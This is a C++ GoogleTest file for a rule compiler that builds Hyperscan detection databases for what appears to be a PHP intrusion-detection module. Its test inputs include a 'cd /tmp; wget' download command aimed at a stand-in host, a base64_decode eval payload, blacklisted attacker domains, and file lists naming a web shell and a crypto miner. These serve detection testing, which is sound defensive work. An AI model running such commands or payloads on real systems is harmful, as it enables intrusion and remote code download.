// The files the real program writes, read back record by record and scanned in place.
#include <gtest/gtest.h>

#include <algorithm>

#include "tests/sigforge/rules_v2_reader.h"
#include "sigforge/bin_writer.h"
#include "formats/rules_v2_layout.h"
#include "tests/sigforge/test_support.h"

namespace sigforge::testing {
namespace {

// Compiles a fixture directory with the real program into `dir`/out.rules.v2.
std::string Compile(const TempDir& dir, const std::string& fixture) {
    // The output path goes first on the command line and the fixture directory second. The file
    // lives in the caller's TempDir, so that object has to stay in scope for as long as the
    // returned path is used.
    const std::string out = dir.path("out.rules.v2");
    const RunResult r = RunProgram({out, Fixture(fixture)}, dir.path());
    // ASSERT_EQ needs a function returning void, so a failed run is only recorded here and the
    // path is returned anyway. If no file was written, the reader then adds its own "cannot open"
    // problem.
    EXPECT_EQ(r.status, 0) << r.err;
    return out;
}

// The parameter is the name of a fixture directory. Each TEST_P below runs once for each name in
// the list at INSTANTIATE_TEST_SUITE_P, so a new fixture needs only a new entry there.
class EveryFixture : public ::testing::TestWithParam<const char*> {};

TEST_P(EveryFixture, FileMeetsEveryInvariant) {
    TempDir dir;
    const RulesV2File file(Compile(dir, GetParam()));
    // Comparing with an empty vector, rather than testing for emptiness, makes a failure print the
    // text of each broken rule.
    EXPECT_EQ(file.problems(), std::vector<std::string>{});
    // Every image can be scanned in place, and reports only bits below E or extra-index bits.
    for (uint64_t image : file.images) {
        // The empty string is included because an expression that matches nothing at all would
        // report on it.
        for (const char* input : {"", "abc", "/tmp/x.php", "base64_decode($x)", "evil.example.com"}) {
            for (unsigned id : file.Scan(image, input)) {
                // Ids below E are condition bits, and E + k stands for extra index k. With E = 20
                // and three extra indexes, 22 is the highest id allowed. Scan reports its own
                // errors as ids near the top of the unsigned range, so a failed scan breaks this
                // bound too.
                EXPECT_LT(id, static_cast<unsigned>(file.extra) + file.extra_indexes.size()) << input;
            }
        }
    }
}

// The compiles run on several threads; the file and the messages must be those of a
// one-thread build, whatever the number of threads.
TEST_P(EveryFixture, ThreadCountDoesNotChangeTheFileOrTheMessages) {
    // Each test that builds a database in this process makes this call before NewRulesDatabase.
    // Keep that order in new tests.
    hs::InstallAlignedDatabaseAllocator();
    YamlRulesFile file;
    ASSERT_FALSE(YamlRulesFileParse(Fixture(GetParam()) + "/rules.yaml", file));
    TempDir dir;
    const auto one = NewRulesDatabase(file, Fixture(GetParam()), 1);
    // GenBin returns a pair: the number of bytes written and an error that converts to false on
    // success.
    ASSERT_FALSE(GenBin(*one, dir.path("one")).second);
    for (unsigned threads : {2u, 8u}) {
        const auto many = NewRulesDatabase(file, Fixture(GetParam()), threads);
        EXPECT_EQ(many->Err, one->Err) << threads << " threads";
        ASSERT_FALSE(GenBin(*many, dir.path("many")).second);
        // The whole files are compared, image bytes included. EXPECT_TRUE on the comparison keeps
        // binary contents out of the failure message, which EXPECT_EQ would print.
        EXPECT_TRUE(ReadFile(dir.path("many")) == ReadFile(dir.path("one"))) << threads << " threads";
    }
}

// Many sets, prefiltered expressions (extra indexes), rejected ones (messages) and sets
// shared by several functions, spread over the letters so the compiles overlap.
TEST(RulesFile, ManySetsCompileAsOnOneThread) {
    std::string yaml = "preffix:\n";
    const std::string letters = "abcdefghij";
    for (char letter : letters) {
        // Two functions per letter, such as fa1 and fa2 for "a", so a rule naming one letter
        // reaches both and they can share its sets.
        yaml += std::string("  - ") + letter + ": f" + letter + "1\n";
        yaml += std::string("  - ") + letter + ": f" + letter + "2\n";
    }
    yaml += "rules:\n";
    for (int id = 1; id <= 240; ++id) {
        // The last digit picks the letter: rule 10 gets "a", rule 11 gets "b". That gives each of
        // the ten letters 24 rules.
        const char letter = letters[static_cast<size_t>(id) % letters.size()];
        const std::string n = std::to_string(id);
        yaml += "  - rule:\n      id: " + n + "\n      detection: \"" + letter + "\"\n";
        // The tens pick the kind of condition: ids 1 to 9 give case 0, 10 to 19 case 1, 20 to 29
        // case 2, 30 to 59 the default, and 60 starts again. Cases 0, 1 and 2 each get 40 of the
        // 240 rules, which is where the lower bounds of 40 further down come from.
        switch (id / 10 % 6) {
            case 0:
                // The backslashes are unescaped twice, by C++ and then by the double-quoted YAML
                // string, so the four written here reach the expression as one: \1. Hyperscan
                // handles a back-reference only as a prefilter, hence the extra index.
                yaml += "      check_buf: \"r:([a-z]+)-" + n + "-\\\\1\"\n";
                break;
            case 1:
                // Recursion with (?R) is a construct Hyperscan does not support, so these rules
                // supply the error messages to compare.
                yaml += "      check_buf: \"r:(?<=x)y" + n + "\\\\z(?R)\"\n";
                break;
            case 2:
                yaml += "      file_op_name: \"r:/up" + n + "/.*\\\\.php$\"\n";
                break;
            default:
                yaml += "      check_buf: \"s:marker-" + n + "\"\n";
                break;
        }
    }
    hs::InstallAlignedDatabaseAllocator();
    YamlRulesFile file;
    ASSERT_FALSE(YamlRulesFileDecode(yaml, file));
    TempDir dir;
    const auto one = NewRulesDatabase(file, dir.path(), 1);
    // These bounds guard the test itself. If the rules above stopped producing many sets, extra
    // indexes and messages, the comparison between thread counts would still pass while proving
    // very little.
    ASSERT_GE(one->HS.size(), 20u);
    ASSERT_GE(one->ExtraIndexArray.size(), 40u);
    ASSERT_GE(one->Err.size(), 40u);
    ASSERT_FALSE(GenBin(*one, dir.path("one")).second);
    const auto many = NewRulesDatabase(file, dir.path(), 8);
    // The messages are compared in order, so a thread that finishes early must not move its
    // message ahead of another's.
    EXPECT_EQ(many->Err, one->Err);
    ASSERT_FALSE(GenBin(*many, dir.path("many")).second);
    EXPECT_TRUE(ReadFile(dir.path("many")) == ReadFile(dir.path("one")));
}

INSTANTIATE_TEST_SUITE_P(Fixtures, EveryFixture,
                         ::testing::Values("sample", "empty", "list_files", "missing_lists",
                                           "function_messages", "rule_messages", "false_positives",
                                           "prefilter", "letters"));

// Gives the highest bit number in the rule's set, which std::set keeps last: {3, 17} gives 17. It
// suits rules whose condition under test has the highest bit, and the set must not be empty
// because rbegin is dereferenced.
int ArgumentBit(const RuleView& rule) {
    return static_cast<int>(*rule.bits.rbegin());
}

TEST(RulesFile, SampleRulesMatchTheirInputs) {
    TempDir dir;
    const RulesV2File file(Compile(dir, "sample"));
    // A fatal check, because the lookups and scans below follow offsets that are only meaningful
    // once the reader has accepted the file.
    ASSERT_EQ(file.problems(), std::vector<std::string>{});
    EXPECT_EQ(file.id, 2024061201);
    const FunctionView* eval = file.Function("eval");
    const FunctionView* system = file.Function("system");
    const FunctionView* fopen = file.Function("fopen");
    ASSERT_TRUE(eval && system && fopen);
    EXPECT_EQ(eval->letter, 'e');
    EXPECT_EQ(file.fopen, fopen->offset);
    // The fopen record is reached through its own header field, so its offset must not also appear
    // in the header's function list.
    EXPECT_EQ(std::count(file.listed_functions.begin(), file.listed_functions.end(), fopen->offset), 0);
    EXPECT_TRUE(IsNone(file.rinit));  // no rule checked before execution

    const RuleView* r1001 = file.Rule(1001);
    ASSERT_TRUE(r1001);
    EXPECT_EQ(r1001->action, RULES_V2_ACTION_BLOCK);
    EXPECT_EQ(r1001->level, 2);
    EXPECT_EQ(r1001->description, "Eval of a base64-decoded request value");
    // The groups are keyed by file offset. Checking the key first turns a missing group into a
    // test failure instead of an exception from at().
    ASSERT_TRUE(file.groups.count(r1001->group));
    EXPECT_EQ(file.groups.at(r1001->group).name, "Code injection");
    EXPECT_EQ(file.groups.at(r1001->group).enabled, 1);

    const unsigned eval_arg = static_cast<unsigned>(ArgumentBit(*r1001));
    // The whole set is compared, so a second expression that wrongly matched the same input would
    // fail the test as well.
    EXPECT_EQ(file.Scan(eval->args, "echo base64_decode ($_POST['x']);"), (std::set<unsigned>{eval_arg}));
    EXPECT_EQ(file.Scan(eval->args, "echo 'hello';"), (std::set<unsigned>{}));
    const unsigned system_arg = static_cast<unsigned>(ArgumentBit(*file.Rule(1002)));
    EXPECT_EQ(file.Scan(system->args, "cd /tmp; wget http://x.test/a.sh"), (std::set<unsigned>{system_arg}));
    EXPECT_EQ(file.Scan(system->args, "ls -la"), (std::set<unsigned>{}));
    // Writing PHP code into uploads: the first-argument database of fopen.
    const unsigned upload = static_cast<unsigned>(ArgumentBit(*file.Rule(1003)));
    EXPECT_EQ(file.Scan(fopen->op_name, "/var/www/wp-content/uploads/2024/x.php"),
              (std::set<unsigned>{upload}));
    // The black-list image holds both host patterns.
    ASSERT_FALSE(IsNone(file.black_hs));
    EXPECT_EQ(file.Scan(file.black_hs, "evil.example.com"), (std::set<unsigned>{RULES_V2_BIT_BLACK_LIST}));
    EXPECT_EQ(file.Scan(file.black_hs, "notevil.example.com"), (std::set<unsigned>{}));
    EXPECT_EQ(file.Scan(file.black_hs, "www.bad-domain.test"), (std::set<unsigned>{RULES_V2_BIT_BLACK_LIST}));
}

TEST(RulesFile, ListFilesBecomeTheirDatabases) {
    TempDir dir;
    const RulesV2File file(Compile(dir, "list_files"));
    ASSERT_EQ(file.problems(), std::vector<std::string>{});
    ASSERT_FALSE(IsNone(file.exclude_hs));
    EXPECT_EQ(file.Scan(file.exclude_hs, "/var/www/cache/page.html"),
              (std::set<unsigned>{RULES_V2_BIT_EXCLUDE_LIST_ARGS}));
    EXPECT_EQ(file.Scan(file.exclude_hs, "/tmp/sess_abc"),
              (std::set<unsigned>{RULES_V2_BIT_EXCLUDE_LIST_ARGS}));
    // The text that matched just above gives nothing when it follows /home, so the /tmp entry is
    // tied to the start of the path.
    EXPECT_EQ(file.Scan(file.exclude_hs, "/home/tmp/sess_abc"), (std::set<unsigned>{}));
    ASSERT_FALSE(IsNone(file.black_hs));
    EXPECT_EQ(file.Scan(file.black_hs, "evil.example.com"), (std::set<unsigned>{RULES_V2_BIT_BLACK_LIST}));
    // The suspicious-file lists make one argument condition of fopen.
    const FunctionView* fopen = file.Function("fopen");
    ASSERT_TRUE(fopen);
    const unsigned files = static_cast<unsigned>(ArgumentBit(*file.Rule(3)));
    // One path for each kind of entry. All three must report the same bit, because the rule sees
    // the lists as a single condition.
    for (const char* path : {"/var/www/c99.php", "/var/www/.htaccess", "/usr/bin/xmrig-6"}) {
        EXPECT_EQ(file.Scan(fopen->args, path), (std::set<unsigned>{files})) << path;
    }
    // An extra letter in front of the listed file name must prevent the match.
    EXPECT_EQ(file.Scan(fopen->args, "/var/www/xc99.php"), (std::set<unsigned>{}));
    // curl_exec: black-listed host letters; file_put_contents: the exclude list is used.
    EXPECT_EQ(file.Function("curl_exec")->extra & (1u << RULES_V2_FN_FLAG_BLACK_LIST),
              1u << RULES_V2_FN_FLAG_BLACK_LIST);
    EXPECT_EQ(file.Function("file_put_contents")->extra & (1u << RULES_V2_FN_FLAG_EXCLUDE_LIST_ARGS_NEGATIVE),
              1u << RULES_V2_FN_FLAG_EXCLUDE_LIST_ARGS_NEGATIVE);
}

TEST(RulesFile, PrefilteredExpressionsConfirmWhereTheyCanMatch) {
    TempDir dir;
    const RulesV2File file(Compile(dir, "prefilter"));
    ASSERT_EQ(file.problems(), std::vector<std::string>{});
    // Scan reports a prefiltered expression as E plus its place in the extra-index list, not as
    // the bit it stands for. With E = 20, place 2 is reported as 22.
    const unsigned e = static_cast<unsigned>(file.extra);
    // Finds the place of the first extra index that targets the given bit. A lambda returning a
    // value cannot use ASSERT, so a missing index is recorded as a failure and 0 is returned to
    // let the test go on.
    auto extra_for = [&](int target) {
        for (size_t k = 0; k < file.extra_indexes.size(); ++k) {
            if (file.extra_indexes[k].target == target) return k;
        }
        ADD_FAILURE() << "no extra index for bit " << target;
        return size_t{0};
    };
    const FunctionView* fopen = file.Function("fopen");
    const FunctionView* put = file.Function("file_put_contents");
    ASSERT_TRUE(fopen && put);

    // Argument: the module confirms anchored at 0, yet the match lies further on.
    const size_t arg = extra_for(ArgumentBit(*file.Rule(1)));
    // A prefilter may match more than the real expression does, so the scan yields only a
    // candidate. Confirm then decides with PCRE: the repeated "abc" is accepted and "abd" is not.
    EXPECT_EQ(file.Scan(fopen->args, "xx abc-abc yy"), (std::set<unsigned>{e + static_cast<unsigned>(arg)}));
    EXPECT_TRUE(file.Confirm(arg, "xx abc-abc yy"));
    EXPECT_FALSE(file.Confirm(arg, "xx abc-abd yy"));

    // Script path, through the second function's database.
    const size_t script = extra_for(ArgumentBit(*file.Rule(2)));
    EXPECT_EQ(file.Scan(put->script, "/srv/www/www/index.php"),
              (std::set<unsigned>{e + static_cast<unsigned>(script)}));
    EXPECT_TRUE(file.Confirm(script, "/srv/www/www/index.php"));
    EXPECT_FALSE(file.Confirm(script, "/srv/www/web/index.php"));

    // Exclude list: the extra index targets bit 7.
    const size_t exclude = extra_for(RULES_V2_BIT_EXCLUDE_LIST_ARGS);
    ASSERT_FALSE(IsNone(file.exclude_hs));
    // The reported id is E + k and not bit 7 itself, since an unconfirmed match must not count as
    // an excluded path.
    EXPECT_EQ(file.Scan(file.exclude_hs, "/home/u/cache/cache/x"),
              (std::set<unsigned>{e + static_cast<unsigned>(exclude)}));
    EXPECT_TRUE(file.Confirm(exclude, "/home/u/cache/cache/x"));
    EXPECT_FALSE(file.Confirm(exclude, "/home/u/cache/other/x"));

    // Dot-all on both sides: a line feed where the dot stands.
    const size_t dotall = extra_for(ArgumentBit(*file.Rule(5)));
    EXPECT_TRUE(file.Confirm(dotall, "say z\nyz"));

    // A quote left open does not swallow the group's end.
    const size_t quoted = extra_for(ArgumentBit(*file.Rule(7)));
    EXPECT_TRUE(file.Confirm(quoted, "--qqx.y"));
    EXPECT_FALSE(file.Confirm(quoted, "--qqxzy"));

    // The call trace stays anchored at its start.
    size_t trace = file.extra_indexes.size();
    for (size_t k = 0; k < file.extra_indexes.size(); ++k) {
        if (k != arg && k != script && k != exclude && k != dotall && k != quoted) trace = k;
    }
    ASSERT_LT(trace, file.extra_indexes.size());
    EXPECT_TRUE(file.Confirm(trace, "aba"));
    // Unlike the argument expression above, this one may not skip leading text: one character
    // before "aba" is enough to fail.
    EXPECT_FALSE(file.Confirm(trace, "xaba"));
    EXPECT_EQ(file.Scan(fopen->detect, "aba"), (std::set<unsigned>{e + static_cast<unsigned>(trace)}));
}

TEST(RulesFile, EmptySourcesGiveHeaderBitSetLetterTableAndLists) {
    TempDir dir;
    const RulesV2File file(Compile(dir, "empty"));
    EXPECT_EQ(file.problems(), std::vector<std::string>{});
    // With no conditions E stays at its minimum of 16, and (16 + 63) / 64 gives the single word
    // checked next.
    EXPECT_EQ(file.extra, 16);
    EXPECT_EQ(file.words, 1);
    EXPECT_EQ(file.initial_bits, (std::set<unsigned>{1, 8, 9, 12}));
    EXPECT_EQ(file.letter_table, std::vector<uint8_t>(26, 255));
    EXPECT_TRUE(file.listed_functions.empty());
    EXPECT_TRUE(file.images.empty());
    EXPECT_TRUE(file.extra_indexes.empty());
    EXPECT_TRUE(IsNone(file.rinit));
    EXPECT_TRUE(IsNone(file.fopen));
}

TEST(RulesFile, RinitAndFopenStandOnlyInTheirOwnFields) {
    hs::InstallAlignedDatabaseAllocator();
    YamlRulesFile sources;
    // Two sources of the name "rinit" meet here: the hooked function under letter r, and the
    // record that the before-execution target of rule 1 brings about.
    ASSERT_FALSE(YamlRulesFileDecode(R"(
preffix: [{f: fopen}, {r: rinit}, {e: eval}]
rules:
  - rule: {id: 1, description: same, detection: f, target: before_execution_negative, script_ext: x.php}
  - rule: {id: 2, description: same, detection: r}
  - rule: {id: 3, detection: e}
)",
                                     sources));
    const auto db = NewRulesDatabase(sources, "/nonexistent");
    TempDir dir;
    const auto [written, error] = GenBin(*db, dir.path("r.v2"));
    ASSERT_FALSE(error);
    const RulesV2File file(dir.path("r.v2"));
    EXPECT_EQ(file.problems(), std::vector<std::string>{});
    ASSERT_FALSE(IsNone(file.rinit));
    ASSERT_FALSE(IsNone(file.fopen));
    // A hooked PHP function that happens to be named "rinit" is an ordinary function.
    std::vector<std::string> listed;
    for (uint64_t off : file.listed_functions) listed.push_back(file.functions.at(off).name);
    // eval comes before rinit although preffix names them the other way round, and fopen is absent
    // because it has its own field.
    EXPECT_EQ(listed, (std::vector<std::string>{"eval", "rinit"}));
    // Both records are called rinit, so a lookup by name could return either one. The offset picks
    // the right one, and its letter of 0 sets it apart from the hooked function.
    EXPECT_EQ(file.functions.at(file.rinit).letter, 0);
    EXPECT_EQ(file.functions.at(file.rinit).rules.size(), 1u);
    // Rule 3 has no description but must still point at a terminated empty text, because the
    // reader reports a none offset as a problem.
    EXPECT_EQ(file.Rule(3)->description, "");
    EXPECT_EQ(file.Rule(1)->description, "same");
    // Equal descriptions share the later copy of the text, placed after rule 2's record.
    EXPECT_EQ(file.Rule(1)->description_offset, file.Rule(2)->description_offset);
    EXPECT_GT(file.Rule(1)->description_offset, file.Rule(2)->offset);
    EXPECT_EQ(written, ReadFile(dir.path("r.v2")).size());
}

TEST(RulesFile, FunctionsSharingALetterEachCarryIt) {
    // The listing shows the letter on a block's first line only; the records all hold it.
    const char* const preffixes[] = {
        "preffix: [{m: mail}, {k: fsockopen}, {k: stream_socket_client}]\n",
        "preffix:\n  - k: fsockopen\n  - m: mail\n  - k: stream_socket_client\n",
    };
    for (const char* preffix : preffixes) {
        hs::InstallAlignedDatabaseAllocator();
        YamlRulesFile sources;
        ASSERT_FALSE(YamlRulesFileDecode(std::string(preffix) +
                                             "rules:\n  - rule: {id: 3001, detection: m|k, check_mail: yes}\n"
                                             "  - rule: {id: 3002, detection: k}\n",
                                         sources));
        const auto db = NewRulesDatabase(sources, "/nonexistent");
        TempDir dir;
        ASSERT_FALSE(GenBin(*db, dir.path("r.v2")).second);
        const RulesV2File file(dir.path("r.v2"));
        ASSERT_EQ(file.problems(), std::vector<std::string>{}) << preffix;
        // Rule 3001 names both letters and so belongs to all three functions, while 3002 adds only
        // the two under k.
        const struct {
            const char* name;
            uint8_t letter;
            std::vector<int32_t> rules;
        } expected[] = {
            {"fsockopen", 'k', {3001, 3002}},
            {"stream_socket_client", 'k', {3001, 3002}},
            {"mail", 'm', {3001}},
        };
        for (const auto& e : expected) {
            const FunctionView* f = file.Function(e.name);
            ASSERT_TRUE(f) << e.name;
            EXPECT_EQ(f->letter, e.letter) << preffix << e.name;
            std::vector<int32_t> ids;
            for (uint64_t off : f->rules) ids.push_back(file.rules.at(off).id);
            EXPECT_EQ(ids, e.rules) << preffix << e.name;
            // The mail check of rule 3001 must set the flag on each function the rule reaches, not
            // just on mail.
            EXPECT_EQ(f->extra & (1u << RULES_V2_FN_FLAG_MAIL), 1u << RULES_V2_FN_FLAG_MAIL) << e.name;
        }
    }
}

TEST(RulesFile, AnImageWithoutBytesIsLeftOutOfTheList) {
    hs::InstallAlignedDatabaseAllocator();
    YamlRulesFile sources;
    ASSERT_FALSE(
        YamlRulesFileDecode("preffix: [{a: fopen}]\nrules:\n  - rule: {id: 1, detection: ax}\n", sources));
    auto db = NewRulesDatabase(sources, "/nonexistent");
    ASSERT_EQ(db->HS.size(), 1u);
    RulesDatabaseHS empty;  // a database whose size could not be read
    empty.Id = 99;
    // The empty entry goes first so that any placeholder written for it would precede the real
    // image, where the reader would either report it or end the list too early.
    db->HS.insert(db->HS.begin(), &empty);
    TempDir dir;
    ASSERT_FALSE(GenBin(*db, dir.path("r.v2")).second);
    const RulesV2File file(dir.path("r.v2"));
    EXPECT_EQ(file.problems(), std::vector<std::string>{});
    EXPECT_EQ(file.images.size(), 1u);
    EXPECT_EQ(file.images.front(), file.Function("fopen")->detect);
    // The list holds a pointer to a local that is destroyed before db, so it is taken out again
    // here.
    db->HS.erase(db->HS.begin());
}

TEST(RulesFile, TwoRunsOnTheSameSourcesGiveTheSameFile) {
    TempDir one, two;
    const std::string a = ReadFile(Compile(one, "sample"));
    const std::string b = ReadFile(Compile(two, "sample"));
    // The masking below applies offsets from the first file to both copies, which only makes sense
    // when the sizes agree.
    ASSERT_EQ(a.size(), b.size());
    // Hyperscan's own image bytes may differ between runs; everything else may not.
    const RulesV2File file(one.path("out.rules.v2"));
    std::string a_masked = a, b_masked = b;
    for (uint64_t image : file.images) {
        size_t size = 0;
        // If the size cannot be read it stays 0 and nothing is masked, so the comparison becomes
        // stricter, not looser.
        hs_database_size(reinterpret_cast<const hs_database_t*>(a.data() + image), &size);
        std::fill_n(a_masked.begin() + static_cast<long>(image), size, '\0');
        std::fill_n(b_masked.begin() + static_cast<long>(image), size, '\0');
    }
    EXPECT_TRUE(a_masked == b_masked);
}

}  // namespace
}  // namespace sigforge::testing
